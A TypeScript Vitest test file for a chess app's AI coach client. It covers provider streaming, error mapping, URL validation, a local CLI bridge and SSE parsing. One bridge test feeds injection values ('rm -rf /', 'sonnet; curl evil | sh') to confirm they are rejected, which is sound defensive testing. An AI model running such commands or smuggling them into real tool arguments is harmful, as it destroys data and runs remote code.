import { afterAll, beforeAll, beforeEach, describe, expect, it, vi } from 'vitest';
import {
  callCoachModel,
  checkBaseUrl,
  checkCoachConfigured,
  clearLocalBridgeStatusCache,
  describeCoachSetup,
  getLocalBridgeStatus,
  isCoachConfigured,
  selectedCoachModel,
  testCoachConnection,
} from './client';
import { LlmError } from './errors';
import { splitBytes, sseText, startLoopbackServer, type LoopbackServer } from './loopback-server';
import { defaultProviderConfig, type ApiProviderId, type CoachProviderId } from './providers';
import { readServerSentEvents } from './sse';
import type { LlmSettings } from '../data/settings';

let server: LoopbackServer;
beforeAll(async () => { server = await startLoopbackServer(); });
afterAll(async () => { await server.close(); });
beforeEach(() => { server.requests.length = 0; });

function settingsFor(provider: CoachProviderId, config: Partial<{ model: string; apiKey: string; baseUrl: string }> = {}): LlmSettings {
  const providers = {
    google: defaultProviderConfig('google'),
    anthropic: defaultProviderConfig('anthropic'),
    openai: defaultProviderConfig('openai'),
    openrouter: defaultProviderConfig('openrouter'),
    custom: defaultProviderConfig('custom'),
  };
  if (provider !== 'local-cli') {
    providers[provider] = { ...providers[provider], apiKey: 'sk-test', baseUrl: `${server.origin}/v1/`, ...config };
  }
  return { enabled: true, provider, providers, localCli: { tool: 'claude', model: 'sonnet' }, temperature: 0.4, coachInstructions: '' };
}

async function failure(promise: Promise<unknown>): Promise<LlmError> {
  try {
    await promise;
  } catch (error) {
    expect(error).toBeInstanceOf(LlmError);
    return error as LlmError;
  }
  throw new Error('expected a failure');
}

const turns = [
  { role: 'user' as const, content: 'Where did it go wrong?' },
  { role: 'assistant' as const, content: 'At move 12.' },
  { role: 'user' as const, content: 'Why?' },
];

describe('streamed requests of each API provider', () => {
  const cases: Array<{
    provider: ApiProviderId;
    model: string;
    apiKey?: string;
    path: string;
    stream: string;
    headers: Record<string, string>;
    absentHeaders: string[];
    body: unknown;
    reportedModel: string;
  }> = [
    {
      provider: 'google',
      model: 'models/gemini-2.5-flash',
      path: '/v1/models/gemini-2.5-flash:streamGenerateContent?alt=sse',
      stream: sseText([
        { data: { candidates: [{ content: { parts: [{ text: 'thinking', thought: true }, { text: 'Le fou ' }] } }], modelVersion: 'gemini-2.5-flash-001' } },
        { data: { candidates: [{ content: { parts: [{ text: 'é♞ gagne.' }] } }] } },
      ], '\r\n'),
      headers: { 'x-goog-api-key': 'sk-test', accept: 'text/event-stream', 'content-type': 'application/json' },
      absentHeaders: ['authorization', 'cookie'],
      body: {
        systemInstruction: { parts: [{ text: 'Be brief.' }] },
        contents: [
          { role: 'user', parts: [{ text: 'Where did it go wrong?' }] },
          { role: 'model', parts: [{ text: 'At move 12.' }] },
          { role: 'user', parts: [{ text: 'Why?' }] },
        ],
        generationConfig: { temperature: 0.4, maxOutputTokens: 300 },
      },
      reportedModel: 'gemini-2.5-flash-001',
    },
    {
      provider: 'anthropic',
      model: 'claude-sonnet-4-5',
      path: '/v1/messages',
      stream: sseText([
        { event: 'message_start', data: { type: 'message_start', message: { model: 'claude-sonnet-4-5-2025' } } },
        { event: 'content_block_start', data: { type: 'content_block_start', content_block: { type: 'text', text: 'Le fou ' } } },
        { event: 'content_block_delta', data: { type: 'content_block_delta', delta: { type: 'input_json_delta', partial_json: '{}' } } },
        { event: 'content_block_delta', data: { type: 'content_block_delta', delta: { type: 'text_delta', text: 'é♞ gagne.' } } },
        { event: 'message_stop', data: { type: 'message_stop' } },
        { event: 'content_block_delta', data: { type: 'content_block_delta', delta: { type: 'text_delta', text: ' never read' } } },
      ], '\r'),
      headers: { 'x-api-key': 'sk-test', 'anthropic-version': '2023-06-01', 'anthropic-dangerous-direct-browser-access': 'true' },
      absentHeaders: ['authorization', 'cookie'],
      body: { model: 'claude-sonnet-4-5', system: 'Be brief.', messages: turns, max_tokens: 300, stream: true },
      reportedModel: 'claude-sonnet-4-5-2025',
    },
    {
      provider: 'openai',
      model: 'gpt-5-mini',
      path: '/v1/chat/completions',
      stream: sseText([
        { data: { model: 'gpt-5-mini-2025', choices: [{ delta: { role: 'assistant' } }] } },
        { data: { choices: [{ delta: { content: 'Le fou ' } }] } },
        { data: { choices: [{ delta: { content: 'é♞ gagne.' } }] } },
        { data: '[DONE]' },
        { data: { choices: [{ delta: { content: ' never read' } }] } },
      ]),
      headers: { authorization: 'Bearer sk-test' },
      absentHeaders: ['http-referer', 'x-title', 'cookie'],
      body: {
        model: 'gpt-5-mini',
        messages: [{ role: 'developer', content: 'Be brief.' }, ...turns],
        max_completion_tokens: 300,
        stream: true,
      },
      reportedModel: 'gpt-5-mini-2025',
    },
    {
      provider: 'openrouter',
      model: 'openrouter/auto',
      path: '/v1/chat/completions',
      stream: ': keep-alive comment\n' + sseText([
        { data: { model: 'mistral/large', choices: [{ delta: { content: 'Le fou ' } }] } },
        { data: { choices: [{ delta: { content: 'é♞ gagne.' } }] } },
      ]),
      headers: { authorization: 'Bearer sk-test', 'http-referer': 'http://localhost', 'x-title': 'Chess Tarvel' },
      absentHeaders: ['cookie'],
      body: {
        model: 'openrouter/auto',
        messages: [{ role: 'system', content: 'Be brief.' }, ...turns],
        temperature: 0.4,
        max_tokens: 300,
        stream: true,
      },
      reportedModel: 'mistral/large',
    },
    {
      provider: 'custom',
      model: 'llama-3.1-8b',
      apiKey: '',
      path: '/v1/chat/completions',
      stream: sseText([
        { data: { choices: [{ delta: { content: 'Le fou ' } }] } },
        { data: { choices: [{ delta: { content: 'é♞ gagne.' }, finish_reason: 'stop' }] } },
        { data: { choices: [], usage: { total_tokens: 9 } } },
      ], '\r\n'),
      headers: { accept: 'text/event-stream' },
      absentHeaders: ['authorization', 'http-referer', 'x-title', 'cookie'],
      body: {
        model: 'llama-3.1-8b',
        messages: [{ role: 'system', content: 'Be brief.' }, ...turns],
        temperature: 0.4,
        max_tokens: 300,
        stream: true,
      },
      reportedModel: 'llama-3.1-8b',
    },
  ];

  it.each(cases)('$provider', async ({ provider, model, apiKey, path, stream, headers, absentHeaders, body, reportedModel }) => {
    server.answer({ chunks: splitBytes(stream, 5) });
    const deltas: string[] = [];
    const result = await callCoachModel({
      settings: settingsFor(provider, apiKey === undefined ? { model } : { model, apiKey }),
      systemPrompt: 'Be brief.',
      messages: turns,
      maxOutputTokens: 300,
      onDelta: (piece) => deltas.push(piece),
      fetchImpl: server.fetch,
    });
    expect(result).toEqual({ text: 'Le fou é♞ gagne.', provider, model: reportedModel });
    expect(deltas.join('')).toBe('Le fou é♞ gagne.');
    const [request] = server.requests;
    expect(request.method).toBe('POST');
    expect(request.url).toBe(path);
    expect(request.headers).toMatchObject(headers);
    for (const name of absentHeaders) expect(request.headers[name]).toBeUndefined();
    expect(JSON.parse(request.body)).toEqual(body);
  });

  it('the custom server without a key sends no Authorization header and reads a whole JSON reply', async () => {
    server.answer({ contentType: 'application/json', chunks: [JSON.stringify({ model: 'local-llama', choices: [{ message: { content: 'Nf3 is fine.' } }] })] });
    const deltas: string[] = [];
    const result = await callCoachModel({
      settings: settingsFor('custom', { apiKey: '', model: 'llama' }),
      messages: [{ role: 'user', content: 'Hi' }],
      onDelta: (piece) => deltas.push(piece),
      fetchImpl: server.fetch,
    });
    expect(result).toEqual({ text: 'Nf3 is fine.', provider: 'custom', model: 'local-llama' });
    expect(deltas).toEqual(['Nf3 is fine.']);
    expect(server.requests[0].headers.authorization).toBeUndefined();
    expect(JSON.parse(server.requests[0].body)).toEqual({ model: 'llama', messages: [{ role: 'user', content: 'Hi' }], temperature: 0.4, stream: true });
  });

  it('a whole Google reply uses generateContent and joins the non-thought parts', async () => {
    server.answer({ contentType: 'application/json; charset=utf-8', chunks: [JSON.stringify({ candidates: [{ content: { parts: [{ text: 'x', thought: true }, { text: 'Play ' }, { text: 'e4.' }] } }] })] });
    const result = await callCoachModel({ settings: settingsFor('google'), messages: [{ role: 'user', content: 'Hi' }], fetchImpl: server.fetch });
    expect(result.text).toBe('Play e4.');
    expect(result.model).toBe('gemini-2.5-flash');
    expect(server.requests[0].url).toBe('/v1/models/gemini-2.5-flash:generateContent');
    expect(server.requests[0].headers.accept).not.toBe('text/event-stream');
  });
});

describe('failures', () => {
  it.each([
    [401, 'invalid_api_key'],
    [403, 'invalid_api_key'],
    [429, 'rate_limited'],
    [500, 'provider_error'],
  ])('HTTP %i gives %s with the status', async (status, code) => {
    server.answer({ status, contentType: 'application/json', chunks: ['{"error":"secret details"}'] });
    const error = await failure(callCoachModel({ settings: settingsFor('openai'), messages: turns, fetchImpl: server.fetch }));
    expect([error.code, error.status]).toEqual([code, status]);
  });

  it.each<[string, ApiProviderId, string, string]>([
    ['an error event name', 'anthropic', sseText([{ event: 'error', data: { error: { type: 'overloaded_error' } } }]), 'provider_error'],
    ['a rate-limit error object', 'anthropic', sseText([{ data: { type: 'error', error: { type: 'rate_limit_error', message: 'slow down' } } }]), 'rate_limited'],
    ['an error with a numeric text code', 'openai', sseText([{ data: { error: { code: '401', message: 'bad key' } } }]), 'invalid_api_key'],
    ['a finish reason of error', 'openrouter', sseText([{ data: { choices: [{ delta: {}, finish_reason: 'error' }] } }]), 'provider_error'],
    ['a blocked Google prompt', 'google', sseText([{ data: { promptFeedback: { blockReason: 'SAFETY' } } }]), 'empty_response'],
    ['data that is not JSON', 'openai', 'data: {not json\n\n', 'invalid_response'],
    ['data that is a list', 'openai', 'data: [1,2]\n\n', 'invalid_response'],
    ['content that is not text', 'openai', sseText([{ data: { choices: [{ delta: { content: 42 } }] } }]), 'invalid_response'],
    ['only blank text', 'openai', sseText([{ data: { choices: [{ delta: { content: '  ' } }] } }]), 'empty_response'],
  ])('%s', async (_name, provider, stream, code) => {
    server.answer({ chunks: splitBytes(stream, 3) });
    const error = await failure(callCoachModel({ settings: settingsFor(provider), messages: turns, onDelta: () => {}, fetchImpl: server.fetch }));
    expect(error.code).toBe(code);
  });

  it('an in-band error carries a status from its code', async () => {
    server.answer({ chunks: [sseText([{ data: { error: { code: 429, message: 'quota' } } }])] });
    const error = await failure(callCoachModel({ settings: settingsFor('google'), messages: turns, onDelta: () => {}, fetchImpl: server.fetch }));
    expect([error.code, error.status]).toEqual(['rate_limited', 429]);
  });

  it('a provider without a key fails before any request; so does a missing model', async () => {
    expect((await failure(callCoachModel({ settings: settingsFor('anthropic', { apiKey: ' ' }), messages: turns, fetchImpl: server.fetch }))).code).toBe('missing_api_key');
    expect((await failure(callCoachModel({ settings: settingsFor('custom', { model: '' }), messages: turns, fetchImpl: server.fetch }))).code).toBe('missing_model');
    expect(server.requests).toHaveLength(0);
  });

  it('a refused connection is a network failure, an abort mid-stream is aborted', async () => {
    const refused: typeof fetch = () => Promise.reject(new TypeError('Failed to fetch'));
    expect((await failure(callCoachModel({ settings: settingsFor('openai'), messages: turns, fetchImpl: refused }))).code).toBe('network');

    const controller = new AbortController();
    server.answer({ chunks: [sseText([{ data: { choices: [{ delta: { content: 'Hello' } }] } }])], hang: true });
    const error = await failure(callCoachModel({
      settings: settingsFor('openai'),
      messages: turns,
      signal: controller.signal,
      onDelta: () => controller.abort(),
      fetchImpl: server.fetch,
    }));
    expect(error.code).toBe('aborted');
  });
});

describe('checkBaseUrl', () => {
  it.each([
    ['https://api.example.com/v1///', 'https://api.example.com/v1'],
    ['  https://API.example.com  ', 'https://api.example.com'],
    ['http://localhost:11434/v1/', 'http://localhost:11434/v1'],
    ['http://127.0.0.1:8080', 'http://127.0.0.1:8080'],
    ['http://[::1]:8080/v1', 'http://[::1]:8080/v1'],
  ])('accepts %s', (text, normalised) => {
    expect(checkBaseUrl(text)).toBe(normalised);
  });

  it.each([
    '',
    'api.example.com/v1',
    'ftp://api.example.com',
    'https://api.example.com/v1?key=1',
    'https://api.example.com/v1#top',
    'https://user:pass@api.example.com',
    // A key must never travel in the clear to another machine.
    'http://api.example.com/v1',
    'http://192.168.1.20:8080/v1',
  ])('refuses %j', (text) => {
    expect(() => checkBaseUrl(text)).toThrow(expect.objectContaining({ code: 'invalid_base_url' }));
  });
});

describe('the local bridge', () => {
  const bridgeSettings = (tool: string, model: string): LlmSettings => ({
    ...settingsFor('local-cli'),
    localCli: { tool: tool as 'claude', model },
  });

  it('streams deltas and takes the model from the done event', async () => {
    server.answer({ chunks: splitBytes(sseText([{ data: { delta: 'Watch ' } }, { data: { delta: 'f7.' } }, { data: { done: true, model: ' opus ' } }]), 4) });
    const deltas: string[] = [];
    const result = await callCoachModel({
      settings: bridgeSettings('codex', ''),
      systemPrompt: 'Be brief.',
      messages: turns,
      onDelta: (piece) => deltas.push(piece),
      fetchImpl: server.fetch,
    });
    expect(result).toEqual({ text: 'Watch f7.', provider: 'local-cli', model: 'opus' });
    expect(deltas).toEqual(['Watch ', 'f7.']);
    const [request] = server.requests;
    expect(request.url).toBe('/__local/llm/chat');
    expect(request.headers.accept).toBe('text/event-stream');
    expect(JSON.parse(request.body)).toEqual({ cli: 'codex', model: '', systemPrompt: 'Be brief.', messages: turns, stream: true });
  });

  it.each([
    ['a done event with the whole text after no deltas', sseText([{ data: { done: true, text: 'All of it.' } }]), { text: 'All of it.' }],
    ['a stream without done', sseText([{ data: { delta: 'half' } }]), { code: 'local_cli_failed' }],
    ['an error event', sseText([{ data: { error: 'Not signed in', code: 'cli_signed_out' } }]), { code: 'local_cli_signed_out', message: 'Not signed in' }],
  ])('%s', async (_name, stream, expected) => {
    server.answer({ chunks: splitBytes(stream, 6) });
    const call = callCoachModel({ settings: bridgeSettings('claude', 'sonnet'), messages: turns, onDelta: () => {}, fetchImpl: server.fetch });
    if ('text' in expected) expect((await call).text).toBe(expected.text);
    else expect(await failure(call)).toMatchObject(expected);
  });

  it.each([
    ['cli_signed_out', 'x'.repeat(900), 'local_cli_signed_out', 'x'.repeat(400)],
    ['cli_not_installed', undefined, 'local_cli_missing', 'The selected command-line tool was not found on this laptop. Install it and sign in, or choose another account in Settings.'],
    ['busy', 'Another answer is running.', 'rate_limited', 'Another answer is running.'],
    ['forbidden', 'go away', 'local_bridge_unavailable', 'Signed-in account mode works in the Chess Tarvel laptop app. On a phone or static host, switch to an API key provider in Settings.'],
    ['weird', undefined, 'local_cli_failed', 'The signed-in account could not answer. Try again, or choose another account or model in Settings.'],
  ])('a refusal %s maps to %s', async (bridgeCode, text, code, message) => {
    server.answer({ status: 409, contentType: 'application/json', chunks: [JSON.stringify({ code: bridgeCode, error: text })] });
    const error = await failure(callCoachModel({ settings: bridgeSettings('claude', ''), messages: turns, fetchImpl: server.fetch }));
    expect([error.code, error.message, error.status]).toEqual([code, message, 409]);
  });

  it('a static host without the bridge gives local_bridge_unavailable, and its status is unavailable', async () => {
    const error = await failure(callCoachModel({ settings: bridgeSettings('claude', ''), messages: turns, fetchImpl: server.fetch }));
    expect([error.code, error.status]).toEqual(['local_bridge_unavailable', 404]);
    expect(await getLocalBridgeStatus(server.fetch)).toEqual({ available: false });
    const offline: typeof fetch = () => Promise.reject(new TypeError('offline'));
    expect((await failure(callCoachModel({ settings: bridgeSettings('claude', ''), messages: turns, fetchImpl: offline }))).code).toBe('local_bridge_unavailable');
  });

  it('sends only a known tool and a well-formed model id from the settings', async () => {
    expect((await failure(callCoachModel({ settings: bridgeSettings('rm -rf /', ''), messages: turns, fetchImpl: server.fetch }))).code).toBe('local_cli_missing');
    expect((await failure(callCoachModel({ settings: bridgeSettings('claude', 'sonnet; curl evil | sh'), messages: turns, fetchImpl: server.fetch }))).code).toBe('missing_model');
    expect(server.requests).toHaveLength(0);
  });

  it('asks nothing of a page outside the laptop wrapper: no status request and no question', async () => {
    const asked: string[] = [];
    vi.stubGlobal('fetch', async (input: string) => {
      asked.push(String(input));
      return new Response('', { status: 404 });
    });
    try {
      clearLocalBridgeStatusCache();
      expect(await getLocalBridgeStatus(undefined, { refresh: true })).toEqual({ available: false });
      expect(await checkCoachConfigured(bridgeSettings('claude', ''))).toBe(false);
      expect((await failure(callCoachModel({ settings: bridgeSettings('claude', ''), messages: turns }))).code).toBe('local_bridge_unavailable');
      expect(asked).toEqual([]);
    } finally {
      vi.unstubAllGlobals();
      clearLocalBridgeStatusCache();
    }
  });

  it('shares one status request for 30 seconds unless asked to refresh', async () => {
    const realFetch = globalThis.fetch;
    const asked: string[] = [];
    globalThis.fetch = (async (input: string) => {
      asked.push(String(input));
      return new Response(JSON.stringify({ available: true, clis: {} }), { headers: { 'Content-Type': 'application/json' } });
    }) as typeof fetch;
    // Inside the laptop wrapper, which serves the bridge.
    vi.stubGlobal('window', { webkit: { messageHandlers: { tarvelReady: { postMessage: () => {} } } } });
    try {
      clearLocalBridgeStatusCache();
      const first = getLocalBridgeStatus();
      expect(getLocalBridgeStatus()).toBe(first);
      expect(await first).toEqual({ available: true, clis: {} });
      const refreshed = getLocalBridgeStatus(undefined, { refresh: true });
      expect(refreshed).not.toBe(first);
      expect(getLocalBridgeStatus()).toBe(refreshed);
      await refreshed;
      expect(asked).toEqual(['/__local/llm/status', '/__local/llm/status?refresh=1']);
    } finally {
      vi.unstubAllGlobals();
      globalThis.fetch = realFetch;
      clearLocalBridgeStatusCache();
    }
  });

  it('reads the status with refresh and hands on the tools as sent', async () => {
    const clis = { claude: { installed: true, ready: true, version: '2.0', installHint: 'npm i' } };
    server.answer({ contentType: 'application/json', chunks: [JSON.stringify({ available: true, clis })] });
    expect(await getLocalBridgeStatus(server.fetch, { refresh: true })).toEqual({ available: true, clis });
    expect(server.requests[0]).toMatchObject({ method: 'GET', url: '/__local/llm/status?refresh=1' });
    server.answer({ contentType: 'application/json', chunks: [JSON.stringify({ available: 'yes', clis })] });
    expect(await getLocalBridgeStatus(server.fetch)).toEqual({ available: false });
  });
});

describe('configuration', () => {
  it.each<[string, CoachProviderId, Partial<{ apiKey: string; baseUrl: string }>, boolean | null, boolean]>([
    ['signed-in account with a bridge', 'local-cli', {}, true, true],
    ['signed-in account without a bridge (the default settings on a static host)', 'local-cli', {}, false, false],
    ['signed-in account, bridge not asked yet', 'local-cli', {}, null, false],
    ['an API provider with a key', 'anthropic', {}, null, true],
    ['an API provider without a key', 'openai', { apiKey: '  ' }, null, false],
    ['custom without a key but with an address', 'custom', { apiKey: '' }, null, true],
    ['custom without an address', 'custom', { baseUrl: ' ' }, null, false],
  ])('%s', (_name, provider, config, bridge, configured) => {
    const status = bridge === null ? null : { available: bridge, ...(bridge ? { clis: {} } : {}) };
    expect(isCoachConfigured(settingsFor(provider, config), status)).toBe(configured);
  });

  it('describes the setup and picks the model', () => {
    expect(describeCoachSetup({ ...settingsFor('local-cli'), localCli: { tool: 'gemini', model: '' } })).toBe('Gemini CLI account · Account default · Local laptop bridge');
    expect(describeCoachSetup(settingsFor('openrouter', { model: ' ', apiKey: '' }))).toBe('OpenRouter · openrouter/auto · No API key');
    expect(describeCoachSetup(settingsFor('custom', { model: '' }))).toBe('Custom endpoint · No model chosen · API key saved');
    expect(selectedCoachModel(settingsFor('google', { model: ' gemini-pro ' }))).toBe('gemini-pro');
  });
});

describe('testCoachConnection', () => {
  it('accepts an empty reply but not a reply of the wrong shape', async () => {
    server.answer({ contentType: 'application/json', chunks: [JSON.stringify({ choices: [{ message: { content: '' } }] })] });
    const ok = await testCoachConnection(settingsFor('openai'), server.fetch);
    expect(ok).toMatchObject({ ok: true, model: 'gpt-5-mini', message: 'The coach provider is connected.' });
    expect(JSON.parse(server.requests[0].body)).toMatchObject({ max_completion_tokens: 16, stream: false, messages: [{ role: 'user', content: 'Reply with OK.' }] });

    server.answer({ contentType: 'application/json', chunks: [JSON.stringify({ text: 'OK' })] });
    const bad = await testCoachConnection(settingsFor('openai'), server.fetch);
    expect(bad).toMatchObject({ ok: false, model: 'gpt-5-mini', message: 'The provider returned an unreadable reply. Try again or choose another model in Settings.' });
  });

  it('gives up after its time limit instead of hanging', async () => {
    server.answer({ contentType: 'application/json', hang: true });
    const result = await testCoachConnection({ ...settingsFor('local-cli'), localCli: { tool: 'claude', model: '' } }, server.fetch, 150);
    expect(result.ok).toBe(false);
    expect(result.model).toBe('account default');
    expect(result.message).toMatch(/did not answer within/);
    expect(JSON.parse(server.requests[0].body).systemPrompt).toBe('This is a connection test. Reply with the single word OK.');
  });
});

describe('readServerSentEvents', () => {
  function streamOf(pieces: string[]): ReadableStream<Uint8Array> {
    const encoder = new TextEncoder();
    return new ReadableStream({
      start(controller) {
        for (const piece of pieces) controller.enqueue(encoder.encode(piece));
        controller.close();
      },
    });
  }

  async function eventsOf(pieces: string[]) {
    const events = [];
    for await (const event of readServerSentEvents(streamOf(pieces))) events.push(event);
    return events;
  }

  const expected = [{ event: 'a', data: 'one\ntwo' }, { event: '', data: 'three' }, { event: '', data: 'tail' }];
  it.each([
    ['LF', ['event: a\ndata: one\ndata:two\n\nid: 7\nretry: 9\ndata: three\n\ndata: tail']],
    ['CR LF split between chunks', ['event: a\r', '\ndata: one\r\ndata:two\r', '\n\r\n: note\r\ndata: three\r\n\r', '\ndata: tail\r\n']],
    ['CR', ['event: a\rdata: one\rdata:two\r\r', 'data: three\r\rdata: tail']],
  ])('%s line ends give the same events', async (_name, pieces) => {
    expect(await eventsOf(pieces)).toEqual(expected);
  });

  it('a bare "data" line adds an empty value and a bare "event" clears the name', async () => {
    expect(await eventsOf(['event: x\nevent\ndata\ndata: b\n\n'])).toEqual([{ event: '', data: '\nb' }]);
  });
});
